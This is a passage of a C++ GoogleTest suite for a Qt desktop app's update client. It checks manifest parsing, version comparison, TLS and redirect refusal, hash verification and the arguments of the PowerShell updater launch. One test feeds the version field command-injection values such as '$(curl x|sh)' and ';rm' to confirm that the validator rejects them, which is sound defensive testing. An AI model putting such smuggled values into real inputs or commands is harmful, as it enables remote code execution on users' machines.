// The update client against a real TLS server on a loopback port.
#include "update/update_service.h"

#include "async/clock.h"
#include "support/coro_test.h"
#include "support/required_tool.h"
#include "update_test_server.h"

#include <QCoreApplication>
#include <QCryptographicHash>
#include <QDateTime>
#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QRandomGenerator>
#include <QRegularExpression>
#include <QTcpServer>
#include <QTemporaryDir>

#include <gtest/gtest.h>

using namespace zelk;
using namespace zelk::test;

namespace {

const QString kManifestPath = QStringLiteral("/Downloadable/ZELK_Servo_Programmer_EX/latest.json");
// Lies in a subfolder next to latest.json, so the relative address "pkg/update.zip" in a manifest
// resolves to exactly this path.
const QString kPackagePath = QStringLiteral("/Downloadable/ZELK_Servo_Programmer_EX/pkg/update.zip");

// The fixed seed makes each run use the same bytes. Each call starts the sequence afresh, so a
// shorter result is the beginning of a longer one: randomBytes(30) equals the first 30 bytes of
// randomBytes(5000).
QByteArray randomBytes(qsizetype size)
{
    QByteArray bytes(size, Qt::Uninitialized);
    QRandomGenerator generator(7);
    for (char &c : bytes)
        c = char(generator.bounded(256));
    return bytes;
}

// Gives 64 lower-case hex digits. Tests that need another spelling, such as upper case, change the
// result themselves.
QString sha256Of(const QByteArray &bytes)
{
    return QString::fromLatin1(QCryptographicHash::hash(bytes, QCryptographicHash::Sha256).toHex());
}

// Turns a failure into text that can be compared. A run that does not throw gives "<no error>", so
// a missing failure shows up as a readable mismatch. Only exceptions derived from std::exception
// are caught.
QString messageOf(const std::function<void()> &run)
{
    try {
        run();
    } catch (const std::exception &e) {
        return QString::fromUtf8(e.what());
    }
    return QStringLiteral("<no error>");
}

// Drives the shared UpdateService instance against a server of its own for each test. The guards
// among the members set the surroundings of that instance: trust in the test certificate, the
// vendor address and the folder for downloads.
class UpdateServiceTest : public ::testing::Test
{
protected:
    void SetUp() override
    {
        ZELK_REQUIRE_TOOL(TestCertificate::get(), "openssl is needed to make the test certificate");
        ASSERT_TRUE(server.isListening());
        ASSERT_TRUE(tempRoot.path().size() > 0);
    }

    // The path starts with a slash, so resolving it replaces the whole path of the origin and
    // keeps the scheme, host and port.
    QString at(const QString &path) const { return server.origin().resolved(QUrl(path)).toString(); }

    // Tests call this repeatedly with different manifests on the same path, so each call must
    // serve its manifest before it runs the check. A failed check throws through here, which is
    // what messageOf() relies on.
    AppUpdateCheckResult check(const QByteArray &manifest)
    {
        server.serve(kManifestPath, manifest, "application/json");
        return runTask(UpdateService::instance().checkForUpdate());
    }

    // Builds a manifest without going through latest.json, so that download tests do not depend on
    // the check. The hash is computed from the given bytes and therefore fits, as long as the
    // server holds the same ones.
    AppUpdateManifest manifestFor(const QString &packagePath, const QByteArray &package, const QString &version = QStringLiteral("1.0.2"))
    {
        return {version, QUrl(at(packagePath)), sha256Of(package), std::nullopt};
    }

    struct Download
    {
        QString file;
        // Pairs of bytes received so far and total size, in the order of the calls.
        QList<std::pair<qint64, qint64>> progress;
    };
    Download download(const AppUpdateManifest &manifest)
    {
        Download result;
        // The callback writes into the local result by reference. That is possible because runTask
        // returns only when the download has ended, before result goes out of scope.
        result.file = runTask(UpdateService::instance().downloadUpdate(
            manifest, [&result](qint64 received, qint64 total) { result.progress.append({received, total}); }));
        return result;
    }

    UpdateTestServer server;
    ScopedTrust trust;
    // Takes the origin from server during construction, so the order of these members matters.
    ScopedVendorServer vendor{server.origin()};
    ScopedTempRoot tempRoot;
};

} // namespace

TEST(UpdateVersionTest, PartsIgnoreSuffixesAndNonDigitsAndCountUnreadablePiecesAsZero)
{
    struct Case
    {
        const char *text;
        QList<qint64> parts;
    };
    // A suffix is cut off before the split at the dots: "1.0.1-beta.2" gives three parts, and the
    // 2 behind the second dot of the suffix is not a fourth. In "1..x3" the empty piece counts as
    // 0 and "x3" as 3. The last number does not fit into 64 bits and becomes 0, where a wrapped
    // value could pass for a newer version.
    const Case cases[] = {
        {" 1.0.1 ", {1, 0, 1}},
        {"v1.1", {1, 1}},
        {"1.0.1-beta.2", {1, 0, 1}},
        {"1.0.1+7", {1, 0, 1}},
        {"1..x3", {1, 0, 3}},
        {"", {0}},
        {"99999999999999999999999", {0}},
    };
    for (const Case &c : cases)
        EXPECT_EQ(UpdateService::_versionParts(QString::fromUtf8(c.text)), c.parts) << c.text;
}

TEST_F(UpdateServiceTest, NewerVersionsAreOffered)
{
    struct Case
    {
        const char *version;
        bool available;
    };
    const Case cases[] = {
        {"1.0.2", true},    {"1.0.1", false}, {"1.0.1-beta", false}, {"1.0.1+7", false}, {"1.0", false},
        {"1.0.1.1", true},  {"v1.1", true},   {"2", true},           {"0.9.9", false},
    };
    for (const Case &c : cases) {
        const auto result = check(QByteArray(R"({"version": ")") + c.version + R"(", "package": "p.zip"})");
        EXPECT_EQ(result.updateAvailable, c.available) << c.version;
        // The text is kept as the server wrote it, including the "v" of "v1.1"; only the
        // comparison takes it apart.
        EXPECT_EQ(result.manifest.version, QString::fromUtf8(c.version));
    }
    // A number is read in its text form.
    EXPECT_TRUE(check(R"({"version": 2, "package": "p.zip"})").updateAvailable);
    EXPECT_EQ(check(R"({"version": 1.1, "package": "p.zip"})").manifest.version, QStringLiteral("1.1"));
}

TEST_F(UpdateServiceTest, CheckAsksForLatestJsonWithTimeParameterAndHeaders)
{
    // Times taken on both sides of the check enclose the value of the parameter, so the test needs
    // no tolerance. They also fix its unit as milliseconds since 1970.
    const qint64 before = QDateTime::currentMSecsSinceEpoch();
    check(R"({"version": "1.0.1", "package": "p.zip"})");
    const qint64 after = QDateTime::currentMSecsSinceEpoch();

    const auto seen = server.lastRequest(kManifestPath);
    EXPECT_EQ(server.requestCount(kManifestPath), 1);
    // The time must be the only parameter, so nothing else about the program or its user is added
    // to the address.
    ASSERT_EQ(seen.query.queryItems().size(), 1);
    EXPECT_EQ(seen.query.queryItems().front().first, QStringLiteral("t"));
    const qint64 t = seen.query.queryItemValue(QStringLiteral("t")).toLongLong();
    EXPECT_GE(t, before);
    EXPECT_LE(t, after);
    EXPECT_EQ(seen.userAgent, QByteArray("Maroden-ZELK-Servo-Programmer/1.0.1"));
    EXPECT_EQ(seen.cacheControl, QByteArray("no-cache"));
}

TEST_F(UpdateServiceTest, ManifestKeysFollowTheirRules)
{
    // Relative package addresses are resolved against the folder of latest.json, not against the
    // root of the server.
    const QString base = at(QStringLiteral("/Downloadable/ZELK_Servo_Programmer_EX/"));
    struct Case
    {
        const char *json;
        QString package;
        std::optional<QString> sha256;
        std::optional<QString> notes;
    };
    // "package" wins over "url", and "url" steps in when "package" is absent or null. A path with
    // a leading slash starts at the server's root, and a full address is taken as it is. A hash is
    // trimmed but keeps its case, and a blank one counts as none. "ABCdef01" is far too short for
    // a SHA-256 and still passes here, because its form is judged only when downloading. Unknown
    // keys are ignored.
    const Case cases[] = {
        {R"({"version": "1.0.2", "package": "a.zip"})", base + QStringLiteral("a.zip"), std::nullopt, std::nullopt},
        {R"({"version": "1.0.2", "package": "sub/a.zip?x=1"})", base + QStringLiteral("sub/a.zip?x=1"), std::nullopt,
         std::nullopt},
        {R"({"version": "1.0.2", "url": "https://cdn.example/u.zip"})", QStringLiteral("https://cdn.example/u.zip"),
         std::nullopt, std::nullopt},
        {R"({"version": "1.0.2", "url": "u.zip", "package": "p.zip"})", base + QStringLiteral("p.zip"), std::nullopt,
         std::nullopt},
        {R"({"version": "1.0.2", "package": null, "url": "u.zip"})", base + QStringLiteral("u.zip"), std::nullopt,
         std::nullopt},
        {R"({"version": " 1.0.2 ", "package": "/elsewhere/p.zip", "sha256": "   ", "notes": "Faster scan."})",
         at(QStringLiteral("/elsewhere/p.zip")), std::nullopt, QStringLiteral("Faster scan.")},
        {R"({"version": "1.0.2", "package": "p.zip", "sha256": " ABCdef01 ", "other": [1]})", base + QStringLiteral("p.zip"),
         QStringLiteral("ABCdef01"), std::nullopt},
    };
    for (const Case &c : cases) {
        const auto manifest = check(c.json).manifest;
        // Holds for the row with blanks around the version too, so the version is trimmed before
        // it is stored.
        EXPECT_EQ(manifest.version, QStringLiteral("1.0.2")) << c.json;
        EXPECT_EQ(manifest.packageUri.toString(), c.package) << c.json;
        EXPECT_EQ(manifest.sha256, c.sha256) << c.json;
        EXPECT_EQ(manifest.notes, c.notes) << c.json;
    }
}

TEST_F(UpdateServiceTest, BadManifestsAreRefusedWithTheirMessages)
{
    const QString mustContain = QStringLiteral("latest.json must contain \"version\" and \"package\".");
    const QString invalid = QStringLiteral("latest.json has an invalid format.");
    const QString notPlain = QStringLiteral("latest.json names a version that is not a plain version number (digits, "
                                            "letters and . + ~ -, at most 32 characters).");
    struct Case
    {
        QByteArray body;
        QString message;
    };
    // An empty "package" is refused even with a "url" beside it, unlike null, which lets "url"
    // step in. The bytes C3 28 are not valid UTF-8, since 28 cannot continue the sequence that C3
    // opens; they are joined on because a raw string does not process escapes. The first command
    // line row needs the delimiter j, as its text contains the characters that would end a plain
    // raw string. The last version has 33 characters, one over the limit.
    const Case cases[] = {
        {R"({"version": "1.0.2"})", mustContain},
        {R"({"version": "  ", "package": "p.zip"})", mustContain},
        {R"({"package": "p.zip"})", mustContain},
        {R"({"version": null, "package": "p.zip"})", mustContain},
        {R"({"version": "1.0.2", "package": "", "url": "u.zip"})", mustContain},
        {R"(["version", "1.0.2"])", invalid},
        {R"({"version": "1.0.2", "package": )", invalid},
        {"", invalid},
        {QByteArray(R"({"version": "1.0.2", "notes": ")") + "\xC3\x28" + R"(", "package": "p.zip"})", invalid},
        // The version goes into a command line the user may copy (and compares as newer): plain only.
        {R"j({"version": "9.9.9 $(curl x|sh)", "package": "p.zip"})j", notPlain},
        {R"({"version": "9.9.9;rm", "package": "p.zip"})", notPlain},
        {R"({"version": "1.0.2 beta", "package": "p.zip"})", notPlain},
        {R"({"version": "1.0.2'", "package": "p.zip"})", notPlain},
        {R"({"version": "123456789012345678901234567890123", "package": "p.zip"})", notPlain},
    };
    for (const Case &c : cases)
        EXPECT_EQ(messageOf([&] { check(c.body); }), c.message) << c.body.toStdString();
}

TEST_F(UpdateServiceTest, CheckFailuresNameTheServer)
{
    ScopedTimeScale fast(0.05); // 15 s become 0.75 s
    // Listening for a moment and closing again yields a port with no listener behind it, so that
    // connecting is refused at once and does not run into the time limit.
    QTcpServer probe;
    ASSERT_TRUE(probe.listen(QHostAddress::LocalHost, 0));
    const quint16 closedPort = probe.serverPort();
    probe.close();
    QTcpServer silent; // accepts connections and never answers
    ASSERT_TRUE(silent.listen(QHostAddress::LocalHost, 0));

    server.fail(kManifestPath, 404, "Not Found");
    EXPECT_EQ(messageOf([&] { runTask(UpdateService::instance().checkForUpdate()); }),
              QStringLiteral("Update information could not be loaded (HTTP 404)."));

    // The inner guard points the client at another origin for this one call and goes out of scope
    // with it. The limit for runTask is given explicitly because these checks end by the client's
    // own timeout.
    const auto checkAt = [](const QUrl &origin) {
        ScopedVendorServer elsewhere(origin);
        return messageOf([] { runTask(UpdateService::instance().checkForUpdate(), 10000); });
    };
    EXPECT_EQ(checkAt(QUrl(QStringLiteral("https://127.0.0.1:%1").arg(closedPort))),
              QStringLiteral("Could not connect to 127.0.0.1. Please check your internet connection."));
    // Here the TCP connection succeeds but the TLS handshake gets no answer. The user is told that
    // the server did not respond, not that the connection was insecure.
    EXPECT_EQ(checkAt(QUrl(QStringLiteral("https://127.0.0.1:%1").arg(silent.serverPort()))),
              QStringLiteral("The update server did not respond. Please check your internet connection."));
    // The head arrives and announces 200 bytes, but only the first 10 follow. A server that falls
    // silent in the middle of the body must give the same message as one that never answers.
    server.stall(kManifestPath, "{\"version\"", 200);
    EXPECT_EQ(checkAt(server.origin()),
              QStringLiteral("The update server did not respond. Please check your internet connection."));
}

// latest.json gets 15 s for its whole body, however the server spaces its bytes; the package keeps
// the limit on each pause only, as a large download over a slow line may take long.
TEST_F(UpdateServiceTest, ManifestReadIsLimitedInAllAndThePackageOnlyInItsPauses)
{
    ScopedTimeScale fast(0.05); // 15 s become 0.75 s
    // A byte every 1.5 s of nominal time: no pause near 15 s, but the whole takes about a minute.
    const QByteArray manifest = R"({"version": "1.0.2", "package": "p.zip"})";
    // The manifest has 40 bytes, so sending it takes 40 × 75 ms = 3 s of real time against a limit
    // of 0.75 s. Each single pause is only a tenth of that limit, so a limit on pauses alone would
    // let the whole manifest through.
    server.trickle(kManifestPath, manifest, std::chrono::milliseconds(75));
    EXPECT_EQ(messageOf([] { runTask(UpdateService::instance().checkForUpdate(), 10000); }),
              QStringLiteral("The update server did not respond. Please check your internet connection."));
    // Shows that the client gave up during the transfer and did not merely report a timeout after
    // reading everything.
    EXPECT_LT(server.bytesSent(kManifestPath), manifest.size()) << "the whole manifest arrived first";

    // 30 bytes at the same pace: 45 s of nominal time in all, and still taken whole.
    const QByteArray package = randomBytes(30);
    // 30 × 75 ms = 2.25 s of real time, three times the scaled limit. A limit on the whole
    // transfer would therefore break this download.
    server.trickle(kPackagePath, package, std::chrono::milliseconds(75));
    const Download result = download(manifestFor(kPackagePath, package));
    QFile written(result.file);
    ASSERT_TRUE(written.open(QIODevice::ReadOnly));
    EXPECT_TRUE(written.readAll() == package);
}

// Uses no fixture, because UpdateServiceTest would install the trust in the test certificate that
// has to be absent here.
TEST(UpdateServiceTlsTest, ServerWithACertificateTheSystemDoesNotTrustIsNamed)
{
    ZELK_REQUIRE_TOOL(TestCertificate::get(), "openssl is needed to make the test certificate");
    UpdateTestServer server;
    ASSERT_TRUE(server.isListening());
    // The manifest is valid and offers an update, so nothing but the certificate can make this
    // check fail.
    server.serve(kManifestPath, R"({"version": "1.0.2", "package": "p.zip"})", "application/json");
    ScopedVendorServer vendor(server.origin()); // no ScopedTrust
    EXPECT_EQ(messageOf([] { runTask(UpdateService::instance().checkForUpdate()); }),
              QStringLiteral("A secure connection to 127.0.0.1 could not be established."));
}

TEST_F(UpdateServiceTest, DownloadWritesThePackageIntoAFreshFolderWithProgressAndTheVersionParameter)
{
    // 716,803 bytes: enough to arrive in several pieces, and not a multiple of 1024, so that a
    // short last piece is covered as well.
    const QByteArray package = randomBytes(700 * 1024 + 3);
    server.serve(kPackagePath, package, "application/zip");
    // The address already has a query: "channel" must survive, while the old "v" must give way to
    // the version. The hash is in upper case, so the comparison must not depend on case.
    const AppUpdateManifest manifest{QStringLiteral("1.0.2+7"), QUrl(at(kPackagePath) + QStringLiteral("?channel=beta&v=old")),
                                     sha256Of(package).toUpper(), std::nullopt};

    const Download result = download(manifest);

    const QFileInfo file(result.file);
    EXPECT_EQ(file.fileName(), QStringLiteral("ZELK_Servo_Programmer_EX_update.zip"));
    // The package's folder lies directly below the temporary root, not nested deeper.
    EXPECT_EQ(QDir::cleanPath(file.dir().absolutePath() + QStringLiteral("/..")), QDir::cleanPath(tempRoot.path()));
    EXPECT_TRUE(file.dir().dirName().startsWith(QStringLiteral("zelk_sp_update_"))) << file.dir().dirName().toStdString();
    QFile written(result.file);
    ASSERT_TRUE(written.open(QIODevice::ReadOnly));
    EXPECT_TRUE(written.readAll() == package);

    ASSERT_GT(result.progress.size(), 1);
    // Starting from 0 with a strict comparison rules out a call without new bytes, including one
    // before the first data.
    qint64 previous = 0;
    for (const auto &[received, total] : result.progress) {
        EXPECT_GT(received, previous);
        EXPECT_EQ(total, package.size());
        previous = received;
    }
    EXPECT_EQ(result.progress.last().first, package.size());

    const auto seen = server.lastRequest(kPackagePath);
    EXPECT_EQ(seen.query.queryItemValue(QStringLiteral("channel")), QStringLiteral("beta"));
    // "+" is sent encoded: a server would read a bare one as a blank.
    EXPECT_EQ(seen.query.allQueryItemValues(QStringLiteral("v"), QUrl::FullyEncoded), QStringList{QStringLiteral("1.0.2%2B7")});
    EXPECT_EQ(seen.userAgent, QByteArray("Maroden-ZELK-Servo-Programmer/1.0.1"));
    EXPECT_EQ(seen.cacheControl, QByteArray("no-cache"));

    // A second download gets a folder of its own; the first one stays for its updater.
    const Download again = download(manifest);
    EXPECT_NE(QFileInfo(again.file).absolutePath(), file.absolutePath());
    EXPECT_TRUE(QFileInfo::exists(result.file));
}

TEST_F(UpdateServiceTest, RelativePackageAddressFromTheManifestIsFetchedBelowTheBase)
{
    const QByteArray package = randomBytes(4096);
    server.serve(kPackagePath, package, "application/zip");
    server.serve(kManifestPath, "{\"version\": \"1.0.2\", \"package\": \"pkg/update.zip\", \"sha256\": \""
                                    + sha256Of(package).toLatin1() + "\"}");
    // The manifest goes from the check straight into the download, as in the program, so both
    // halves must agree on the resolved address and on the hash.
    const auto checked = runTask(UpdateService::instance().checkForUpdate());
    const Download result = download(checked.manifest);
    EXPECT_EQ(server.requestCount(kPackagePath), 1);
    EXPECT_EQ(server.lastRequest(kPackagePath).query.queryItemValue(QStringLiteral("v")), QStringLiteral("1.0.2"));
    QFile written(result.file);
    ASSERT_TRUE(written.open(QIODevice::ReadOnly));
    EXPECT_TRUE(written.readAll() == package);
}

TEST_F(UpdateServiceTest, WithoutAnnouncedLengthEveryProgressCallHasTotalMinusOne)
{
    const QByteArray package = randomBytes(64 * 1024);
    // Served without an announced length, so the client cannot know the size in advance and must
    // take the end of the response as the end of the package.
    server.serveUnsized(kPackagePath, package, 8 * 1024);
    const Download result = download(manifestFor(kPackagePath, package));
    ASSERT_GT(result.progress.size(), 1);
    for (const auto &[received, total] : result.progress)
        EXPECT_EQ(total, -1) << received;
    // The received count still has to be exact when the total is unknown, since it is all that a
    // progress display has to go by.
    EXPECT_EQ(result.progress.last().first, package.size());
    EXPECT_EQ(QFileInfo(result.file).size(), package.size());
}

TEST_F(UpdateServiceTest, FailedDownloadsLeaveNoFolderAndSayWhy)
{
    ScopedTimeScale fast(0.05); // 15 s become 0.75 s
    const QByteArray package = randomBytes(10000);
    // As in the check test, a port that was just released stands for a server that is not running.
    QTcpServer probe;
    ASSERT_TRUE(probe.listen(QHostAddress::LocalHost, 0));
    const quint16 closedPort = probe.serverPort();
    probe.close();

    server.fail(QStringLiteral("/missing.zip"), 404, "Not Found");
    server.serve(QStringLiteral("/empty.zip"), QByteArray(), "application/zip");
    // Announces 10,000 bytes and stops after 1,000, so the pause limit ends the download.
    server.stall(QStringLiteral("/stalled.zip"), package.left(1000), package.size());
    // The same random sequence moved on by one byte: the length is right and the content is not,
    // so a size check cannot notice it and only the hash can.
    server.serve(QStringLiteral("/damaged.zip"), randomBytes(10001).right(10000), "application/zip");
    server.serve(QStringLiteral("/fine.zip"), package, "application/zip");

    const auto manifestAt = [&](const QString &address, std::optional<QString> sha) {
        return AppUpdateManifest{QStringLiteral("1.0.2"), QUrl(address), std::move(sha), std::nullopt};
    };
    const QString sha = sha256Of(package);
    struct Case
    {
        AppUpdateManifest manifest;
        QString message;
    };
    // The empty package comes with the correct hash of no data, so it would pass the comparison
    // and must be refused for being empty. The last two rows point to an intact package; only the
    // missing or malformed hash stops them.
    const Case cases[] = {
        {manifestAt(at(QStringLiteral("/missing.zip")), sha),
         QStringLiteral("The update package could not be downloaded (HTTP 404).")},
        {manifestAt(at(QStringLiteral("/empty.zip")), sha256Of({})), QStringLiteral("The downloaded update package is empty.")},
        {manifestAt(at(QStringLiteral("/stalled.zip")), sha), QStringLiteral("The update download timed out. Please try again.")},
        {manifestAt(QStringLiteral("https://127.0.0.1:%1/p.zip").arg(closedPort), sha),
         QStringLiteral("The update package could not be downloaded from 127.0.0.1.")},
        {manifestAt(at(QStringLiteral("/damaged.zip")), sha),
         QStringLiteral("The downloaded update package is damaged: its SHA-256 does not match latest.json.")},
        {manifestAt(at(QStringLiteral("/fine.zip")), std::nullopt),
         QStringLiteral("The update package cannot be verified: latest.json gives no valid \"sha256\".")},
        {manifestAt(at(QStringLiteral("/fine.zip")), QStringLiteral("not-a-hash")),
         QStringLiteral("The update package cannot be verified: latest.json gives no valid \"sha256\".")},
    };
    for (const Case &c : cases) {
        bool sawProgress = false;
        const QString message = messageOf([&] {
            runTask(UpdateService::instance().downloadUpdate(c.manifest, [&](qint64, qint64) { sawProgress = true; }),
                    10000);
        });
        EXPECT_EQ(message, c.message) << c.manifest.packageUri.toString().toStdString();
        // Checked after each case, so that a folder left behind is reported with the case that
        // caused it.
        EXPECT_EQ(tempRoot.entries(), QStringList()) << c.message.toStdString();
    }
    // Without a hash nothing was fetched at all.
    EXPECT_EQ(server.requestCount(QStringLiteral("/fine.zip")), 0);
    // The stalled and the damaged package were partly or wholly written before they were deleted.
    EXPECT_EQ(server.requestCount(QStringLiteral("/stalled.zip")), 1);
    EXPECT_EQ(server.requestCount(QStringLiteral("/damaged.zip")), 1);
}

TEST_F(UpdateServiceTest, ManifestAndPackageAreNotFetchedFromAnotherServer)
{
    TestHttpServer other; // the same host on another port
    ASSERT_TRUE(other.isListening());
    const QByteArray package = randomBytes(5000);
    // This server holds a newer version and a package with a fitting hash. Following the redirect
    // would therefore succeed, and the test would notice it.
    other.serve(kManifestPath, R"({"version": "9.0.0", "package": "pkg/update.zip", "sha256": ")"
                                   + sha256Of(package).toLatin1() + "\"}", "application/json");
    other.serve(kPackagePath, package, "application/zip");

    server.redirect(kManifestPath, 302, other.origin().resolved(QUrl(kManifestPath)));
    const QString checkMessage = messageOf([&] { runTask(UpdateService::instance().checkForUpdate()); });
    // Only the beginning is compared, because the rest of the message varies with the ports the
    // system hands out.
    EXPECT_TRUE(checkMessage.startsWith(QStringLiteral("127.0.0.1 redirected the request to another server (")))
        << checkMessage.toStdString();

    server.redirect(kPackagePath, 302, other.origin().resolved(QUrl(kPackagePath)));
    const QString downloadMessage = messageOf([&] { download(manifestFor(kPackagePath, package)); });
    EXPECT_TRUE(downloadMessage.endsWith(QStringLiteral("; it was not followed."))) << downloadMessage.toStdString();
    EXPECT_EQ(tempRoot.entries(), QStringList());
    // The messages alone would not prove it: a client could contact the other server first and
    // complain afterwards. Zero requests there show that it stopped at the redirect.
    EXPECT_EQ(other.requestCount(kManifestPath), 0);
    EXPECT_EQ(other.requestCount(kPackagePath), 0);
}

TEST_F(UpdateServiceTest, PackageMustComeOverHttpsAndWithinItsCap)
{
    const QByteArray package = randomBytes(5000);
    // Plain http from another machine: refused before any connection, nothing left behind.
    AppUpdateManifest plain = manifestFor(kPackagePath, package);
    plain.packageUri = QUrl(QStringLiteral("http://updates.example.com/pkg/update.zip"));
    // The address in the message already carries "?v=1.0.2", so the refusal applies to the final
    // address, after the version parameter was added.
    EXPECT_EQ(messageOf([&] { download(plain); }),
              QStringLiteral("Plain http is used only on this machine; use https: "
                             "http://updates.example.com/pkg/update.zip?v=1.0.2"));
    EXPECT_EQ(tempRoot.entries(), QStringList());

    // A head announcing more than 256 MB: refused there, the folder removed.
    ASSERT_EQ(UpdateService::maxPackageBytes, 256LL * 1024 * 1024);
    // Announces 268,435,457 bytes, one over the cap, but sends only 100. Counting received bytes
    // could never reach the cap here, so the refusal has to come from the announced length.
    server.stall(kPackagePath, package.left(100), 256LL * 1024 * 1024 + 1);
    EXPECT_EQ(messageOf([&] { download(manifestFor(kPackagePath, package)); }),
              QStringLiteral("The update package is larger than 256 MB; it was not downloaded."));
    EXPECT_EQ(tempRoot.entries(), QStringList());
}

// ---------------------------------------------------------------- starting the updater

namespace {

// A stand-in for powershell.exe that writes the arguments it got, one a line, next to itself.
class FakePowerShell
{
public:
    // Constructing the object installs the script as the updater program and destroying it takes
    // that back, so a test needs just one local variable, created before the launch.
    FakePowerShell()
    {
        _program = _dir.filePath(QStringLiteral("powershell.exe"));
        QFile script(_program);
        script.open(QIODevice::WriteOnly);
        // The list is written to a second file and then renamed, so args.txt never exists half
        // written and its mere existence tells arguments() that it is complete. printf puts an
        // empty argument on a line of its own, which keeps it countable.
        script.write("#!/bin/sh\n"
                     "out=\"$(dirname \"$0\")/args.txt\"\n"
                     "for a in \"$@\"; do printf '%s\\n' \"$a\"; done > \"$out.part\" && mv \"$out.part\" \"$out\"\n");
        script.close();
        script.setPermissions(QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner);
        UpdateService::setUpdaterProgram(_program);
    }
    ~FakePowerShell() { UpdateService::setUpdaterProgram(QString()); }
    // The destructor changes the static program path, so a second object sharing the same script
    // would take the path away while the first still needs it.
    FakePowerShell(const FakePowerShell &) = delete;
    FakePowerShell &operator=(const FakePowerShell &) = delete;

    // The arguments of the one run, once it has written them.
    std::optional<QStringList> arguments() const
    {
        const QString path = _dir.filePath(QStringLiteral("args.txt"));
        // The launched process runs on its own after launchInstaller has returned, so its output
        // has to be waited for. If it does not appear, the caller gets nullopt.
        if (!eventually([&] { return QFileInfo::exists(path); }))
            return std::nullopt;
        QFile file(path);
        file.open(QIODevice::ReadOnly);
        // Splitting "a\n\n" gives "a" and two empty strings. Only the last one comes from the
        // final newline; the other is a real empty argument and must stay. An argument containing
        // a newline would be split in two.
        QStringList lines = QString::fromUtf8(file.readAll()).split(u'\n');
        lines.removeLast(); // after the final newline
        return lines;
    }

private:
    QTemporaryDir _dir;
    QString _program;
};

QByteArray sourceScript()
{
    // The path is a macro that must expand to a string literal, as QStringLiteral accepts nothing
    // else. If the file cannot be opened, the result is empty.
    QFile file(QStringLiteral(ZELK_UPDATER_SCRIPT_SOURCE));
    file.open(QIODevice::ReadOnly);
    return file.readAll();
}

} // namespace

TEST(UpdateLaunchTest, StartsTheUpdaterWithTheArgumentListAndWritesTheScriptUnchanged)
{
    FakePowerShell powershell;
    QTemporaryDir root;
    // The blanks check that each path arrives as one argument and is not split on the way.
    const QString folder = root.filePath(QStringLiteral("zelk_sp_update_ with blank"));
    ASSERT_TRUE(QDir().mkpath(folder));
    const QString package = QDir(folder).filePath(QStringLiteral("ZELK_Servo_Programmer_EX_update.zip"));
    QFile old(QDir(folder).filePath(QStringLiteral("apply_update.ps1")));
    ASSERT_TRUE(old.open(QIODevice::WriteOnly));
    old.write(QByteArray(100000, '#')); // an earlier script, longer than the new one
    old.close();
    // 32 × 2 = 64 characters, the length of a SHA-256 in hex.
    const QString sha = QStringLiteral("ab").repeated(32);

    // The package file is never created and the address in the manifest is empty: the launch works
    // from the path and the hash it is given, and leaves reading the package to the script.
    runTask(UpdateService::instance().launchInstaller({QStringLiteral("1.0.2"), QUrl(), sha, std::nullopt}, package));

    const auto arguments = powershell.arguments();
    ASSERT_TRUE(arguments.has_value());
    // In a test the running program is the test binary itself, so its path and folder stand where
    // those of the installed program would be.
    const QString exe = QCoreApplication::applicationFilePath();
    const QStringList expected{
        QStringLiteral("-NoProfile"), QStringLiteral("-ExecutionPolicy"), QStringLiteral("Bypass"),
        QStringLiteral("-File"), QDir(folder).filePath(QStringLiteral("apply_update.ps1")),
        QStringLiteral("-ParentPid"), QString::number(QCoreApplication::applicationPid()),
        QStringLiteral("-ZipPath"), package,
        QStringLiteral("-InstallDir"), QFileInfo(exe).absolutePath(),
        QStringLiteral("-ExePath"), exe,
        QStringLiteral("-ExpectedSha256"), sha};
    // Compared as a whole list, so order, count and spelling are all fixed. The script receives
    // its values by parameter name, so a name changed here has to change in the script too.
    EXPECT_EQ(*arguments, expected);

    QFile script(QDir(folder).filePath(QStringLiteral("apply_update.ps1")));
    ASSERT_TRUE(script.open(QIODevice::ReadOnly));
    const QByteArray written = script.readAll();
    // sourceScript() returns nothing if its file cannot be read, and two empty texts would be
    // equal. This check keeps the comparison below from passing that way.
    EXPECT_FALSE(written.isEmpty());
    EXPECT_TRUE(written == sourceScript()) << "the script written differs from src/core/update/apply_update.ps1";
}

TEST(UpdateLaunchTest, ManifestWithoutHashGivesAnEmptyLastArgument)
{
    FakePowerShell powershell;
    QTemporaryDir folder;
    runTask(UpdateService::instance().launchInstaller({QStringLiteral("1.0.2"), QUrl(), std::nullopt, std::nullopt},
                                                      folder.filePath(QStringLiteral("p.zip"))));
    const auto arguments = powershell.arguments();
    ASSERT_TRUE(arguments.has_value());
    // Three arguments set up PowerShell, two name the script and five pairs follow: 3 + 2 + 10 =
    // 15. Dropping the empty hash would leave 14, with the last parameter name lacking its value.
    ASSERT_EQ(arguments->size(), 15);
    EXPECT_EQ(arguments->at(13), QStringLiteral("-ExpectedSha256"));
    EXPECT_EQ(arguments->at(14), QString());
}

TEST(UpdateLaunchTest, ProgramThatCannotStartGivesTheSystemsMessage)
{
    QTemporaryDir folder;
    // The temporary folder exists, so the script can be written there, while the program's own
    // folder does not.
    UpdateService::setUpdaterProgram(folder.filePath(QStringLiteral("no-such-dir/powershell.exe")));
    const QString message = messageOf([&] {
        runTask(UpdateService::instance().launchInstaller({QStringLiteral("1.0.2"), QUrl(), std::nullopt, std::nullopt},
                                                          folder.filePath(QStringLiteral("p.zip"))));
    });
    // messageOf() has caught the exception, so this line is reached after the failure as well. No
    // FakePowerShell is there to do it.
    UpdateService::setUpdaterProgram(QString());
    EXPECT_TRUE(message.startsWith(QStringLiteral("Could not start the updater: "))) << message.toStdString();
    // Something must follow the prefix: more than three characters, so an empty or token reason
    // from the system does not pass.
    EXPECT_GT(message.size(), QStringLiteral("Could not start the updater: ").size() + 3) << message.toStdString();
    // The script was written before the start was tried.
    EXPECT_TRUE(QFileInfo::exists(folder.filePath(QStringLiteral("apply_update.ps1"))));
}

// PowerShell is started by its full system path: a bare name would be resolved through the search
// path, and a powershell.exe in the program's or the current folder would run instead.
TEST(UpdateLaunchTest, TheUpdaterIsWindowsPowerShellByItsFullSystemPath)
{
    const QByteArray previous = qgetenv("SystemRoot");
    // qgetenv returns an empty array both for an unset and for an empty variable, so the
    // difference is kept separately for restoring it.
    const bool had = qEnvironmentVariableIsSet("SystemRoot");
    // One root without and one with a trailing backslash; the second must not lead to a doubled
    // separator in the path.
    for (const char *root : {"C:\\Windows", "D:\\WinNT\\"}) {
        qputenv("SystemRoot", root);
        const QString program = UpdateService::updaterProgram();
#ifndef Q_OS_WIN // Windows asks the system for its folder, not the environment
        // After both levels of escaping the pattern is one literal backslash at the end of the
